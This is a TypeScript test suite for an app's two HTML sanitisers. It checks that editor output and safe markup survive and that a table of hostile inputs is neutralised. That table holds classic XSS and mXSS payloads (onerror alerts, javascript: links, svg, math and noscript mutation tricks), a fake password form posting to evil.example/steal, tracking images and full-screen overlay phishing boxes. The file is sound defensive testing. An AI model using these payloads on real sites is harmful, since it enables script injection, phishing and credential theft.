// The two HTML profiles against what members and servers may send: the editor's output, outside images and
// links, forms, frames, style, the classic XSS and mXSS vectors, and bodies that try to cover or restyle the app.
import { isOwnMedia, memberHtml, safeHtml } from '@/common/html'
import { serverConfig } from '@/api/config'

const OSS = serverConfig.backendOss
const OWN_IMAGE = `${OSS}/uploads/2024/lotus.png`
/**
 * Upper case because tagName is upper case for HTML elements. An svg or math element keeps its
 * lower-case name after parsing, so it misses this set and fails the check as well.
 */
const MEMBER_TAGS = new Set(
  'p br strong b em i u s span h1 h2 h3 h4 h5 h6 ul ol li blockquote img'
    .split(' ')
    .map((t) => t.toUpperCase()),
)

/** Every element of `html` once parsed again, as a browser would when it is put into the page. */
function elements(html: string): Element[] {
  // The box is never attached to the document. Parsing the cleaned string a second time matters
  // for the mXSS rows: markup that looks harmless as a string can turn into other elements when a
  // browser reads it again.
  const box = document.createElement('div')
  box.innerHTML = html
  return [...box.querySelectorAll('*')]
}

/** What member HTML may hold after the pass, checked on the re-parsed result (so mutations count too). */
function expectMemberSafe(html: string): void {
  // Output that is empty or plain text has no elements and passes here, so tests that care about
  // the remaining words compare the exact string instead.
  for (const el of elements(html)) {
    expect(MEMBER_TAGS.has(el.tagName), `<${el.tagName}> kept`).toBe(true)
    for (const attr of [...el.attributes]) {
      expect(['src', 'alt'], `${attr.name} on <${el.tagName}>`).toContain(attr.name)
    }
    // Reads the attribute as written, because the src property would give the address already
    // resolved against the page.
    if (el.tagName === 'IMG') expect(isOwnMedia(el.getAttribute('src'))).toBe(true)
  }
}

/** What server HTML may never hold: script, event attributes, style elements, boxes out of the flow. */
function expectServerSafe(html: string): void {
  for (const el of elements(html)) {
    expect(['SCRIPT', 'STYLE', 'IFRAME', 'OBJECT', 'EMBED']).not.toContain(el.tagName)
    // The HTML parser lower-cases attribute names, so a prefix test for "on" also catches
    // spellings such as onClick.
    for (const attr of [...el.attributes]) expect(attr.name.startsWith('on'), attr.name).toBe(false)
    // Elements that carry no style object count as having no position. The value comes from the
    // parsed style, so spacing or !important in the attribute makes no difference; relative is
    // allowed.
    const position = (el as HTMLElement).style?.position ?? ''
    expect(['fixed', 'absolute']).not.toContain(position)
  }
}

/**
 * Pairs of a test name and its input, run through both profiles, so a new row must hold for the
 * member and the server checks alike. The look-alike row appends to the real host:
 * //media.test/oss would become //media.test.evil.example/oss, which still begins with the own
 * host name and catches a plain prefix comparison.
 */
const HOSTILE = [
  ['a style element hiding the tab bar', '<p>你好</p><style>.van-tabbar{display:none!important}</style>'],
  ['a leading style element', '<style>.van-nav-bar{visibility:hidden}</style><p>你好</p>'],
  [
    'a full-screen fixed box',
    '<div style="position:fixed;inset:0;z-index:99999;background:#fff">点击领取</div>',
  ],
  ['a class of the app', '<p class="van-tabbar van-popup" id="app">假的弹窗</p>'],
  ['an outside link', '<a href="https://evil.example/phish">点我领红包</a>'],
  ['a script link', '<a href="javascript:alert(1)">看看</a>'],
  [
    'a fake password form',
    '<form action="https://evil.example/steal"><input type="password" name="pw"><button>登录</button></form>',
  ],
  ['a frame', '<iframe src="https://evil.example/"></iframe>'],
  [
    'an object and an embed',
    '<object data="https://evil.example/x"></object><embed src="https://evil.example/x">',
  ],
  [
    'media',
    '<video src="https://evil.example/v.mp4"></video><audio src="https://evil.example/a.mp3"></audio>',
  ],
  ['an outside image', '<img src="https://evil.example/track.png?who=me">'],
  ['a protocol-relative image', `<img src="//evil.example/oss/a.png">`],
  ['an image of a look-alike host', `<img src="${OSS.replace(/\/\/([^/]+)/, '//$1.evil.example')}/a.png">`],
  ['an image beside the upload path', `<img src="${OSS}../elsewhere/a.png">`],
  ['an image climbing out of the upload path', `<img src="${OSS}/../admin/a.png">`],
  ['a data image', '<img src="data:image/png;base64,iVBORw0KGgo=">'],
  ['an own image with an outside srcset', `<img src="${OWN_IMAGE}" srcset="https://evil.example/x.png 2x">`],
  ['a CSS url()', '<span style="background:url(https://evil.example/t.png)">文字</span>'],
  ['an svg image', '<svg><image href="https://evil.example/x.png"></image></svg>'],
  ['onerror', '<img src=x onerror=alert(1)>'],
  ['onerror on an own image', `<img src="${OWN_IMAGE}" onerror="alert(1)">`],
  ['an event attribute', '<p onclick="alert(1)" onmouseover="alert(2)">文字</p>'],
  ['a script', '<script>alert(1)</script><p>正文</p>'],
  ['svg onload', '<svg onload=alert(1)><p>x</p></svg>'],
  ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example">'],
  ['a base', '<base href="https://evil.example/"><img src="/oss/a.png">'],
  ['mXSS through svg and style', '<svg></p><style><a id="</style><img src=1 onerror=alert(1)>">'],
  ['mXSS through math', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>'],
  ['mXSS through noscript', '<noscript><p title="</noscript><img src=x onerror=alert(1)>">'],
  [
    'mXSS through nested forms',
    '<form><math><mtext></form><form><mglyph><style></math><img src onerror=alert(1)>',
  ],
  ['mXSS through a template', '<template><style></template><img src=x onerror=alert(1)></style>'],
  ['a comment breaking out', '<!--<img src="--><img src=x onerror=alert(1)//">'],
] as const

describe('member HTML', () => {
  it('keeps what the publish editor writes', () => {
    // bold, italic, underline, strike, an empty line, lists and a quote, as the editor serialises them
    const written =
      '<p>今日<strong>静心</strong>读书，<em>午后</em>有<u>贵人</u>相助<s>不宜远行</s></p><p></p>' +
      '<ul><li><p>早起</p></li></ul><ol><li><p>打坐</p></li></ol><blockquote><p>知止而后有定</p></blockquote>' +
      '<p>第一行<br>第二行</p>'
    // Exact equality, so even the empty paragraph and the bare br must come back as the editor
    // wrote them; a pass that tidied either would change a member's post.
    expect(memberHtml(written)).toBe(written)
  })

  it.each([
    ['the media base', `<p><img src="${OWN_IMAGE}" alt="荷花"></p>`],
    ['this origin\u2019s upload path', `<p><img src="${location.origin}/oss/uploads/a.png"></p>`],
    ['a path on this origin', '<p><img src="/oss/uploads/a.png"></p>'],
  ])('keeps an image from %s', (_name, html) => {
    // The address must stay in the form it was given: a path such as /oss/uploads/a.png is
    // accepted but not rewritten to a full address.
    expect(memberHtml(html)).toBe(html)
  })

  it.each(HOSTILE)('refuses %s', (_name, html) => {
    const clean = memberHtml(html)
    expectMemberSafe(clean)
    // Searches the whole string, text included, so markup that was merely escaped into visible
    // words fails too. For the same reason the readable text of a row must not contain any of
    // these words.
    expect(clean).not.toMatch(/evil\.example|alert|javascript:|style|class=|href/i)
  })

  // The third column is the exact result. Links, boxes and forms are unwrapped and their words
  // stay, while a style element goes together with its content, since its rules would otherwise
  // show up as text.
  it.each([
    ['a link', '<a href="https://evil.example">点我领红包</a>', '点我领红包'],
    ['a cover box', '<div style="position:fixed;inset:0">点击领取</div>', '点击领取'],
    ['a form', '<form><input type="password"><button>登录</button></form>', '登录'],
    ['an outside image inside text', '<p>看<img src="https://evil.example/t.png">图</p>', '<p>看图</p>'],
    ['a style element', '<style>p{color:red}</style><p>正文</p>', '<p>正文</p>'],
    ['a class and an id', '<p class="van-tabbar" id="app">正文</p>', '<p>正文</p>'],
  ])('leaves the words of %s as text', (_name, html, shown) => {
    expect(memberHtml(html)).toBe(shown)
  })

  // A value that is not a string gives an empty string rather than its printed form: 42 must not
  // appear as "42".
  it.each([undefined, null, 42, {}, ''])('shows nothing for %j', (value) => {
    expect(memberHtml(value)).toBe('')
  })
})

describe('server HTML', () => {
  it('keeps ordinary markup, inline styles and links of an agreement', () => {
    const agreement =
      '<h2 class="title">第一条</h2><p style="color: red; text-indent: 2em;">本协议由<a href="https://vantorel.example/terms">平台</a>发布。</p>' +
      '<table><tbody><tr><td>条款</td></tr></tbody></table><p>第一行<br>第二行</p>'
    // The sample is written the way a browser serialises it, with tbody present, a space after
    // each colon and a closing semicolon in the style. Otherwise parsing and writing it back could
    // change the string and fail the comparison without anything being removed.
    expect(safeHtml(agreement)).toBe(agreement)
  })

  it.each(HOSTILE)('refuses what could run or cover the app in %s', (_name, html) => {
    const clean = safeHtml(html)
    expectServerSafe(clean)
    // Looser than the member pattern: outside addresses and class names may remain, as server HTML
    // can carry links and classes. The last alternative matches van-tabbar only when a brace
    // follows, which means a style rule and not the class attribute.
    expect(clean).not.toMatch(/alert|javascript:|<style|van-tabbar\s*\{/i)
  })

  // The last column is the style after the browser has written it back, which is why top:0 is
  // expected as "top: 0px;". The offsets may stay, because they do not move a box that has no
  // position.
  it.each([
    ['fixed', 'position: fixed; inset: 0; color: red;', 'inset: 0px; color: red;'],
    ['absolute', 'position:absolute;top:0;left:0', 'top: 0px; left: 0px;'],
    ['fixed, important', 'color: red; position: fixed !important', 'color: red;'],
  ])('drops %s positioning and keeps the other declarations', (_name, style, kept) => {
    const clean = safeHtml(`<div style="${style}">公告</div>`)
    expectServerSafe(clean)
    expect(clean).toBe(`<div style="${kept}">公告</div>`)
  })

  it('keeps a box in the flow of the text', () => {
    // Guards against dropping every position declaration: relative keeps its place in the text
    // flow, so both it and its offset must survive unchanged.
    expect(safeHtml('<p style="position: relative; top: 2px;">注</p>')).toBe(
      '<p style="position: relative; top: 2px;">注</p>',
    )
  })

  it.each([undefined, null, 42, ''])('shows nothing for %j', (value) => {
    expect(safeHtml(value)).toBe('')
  })
})
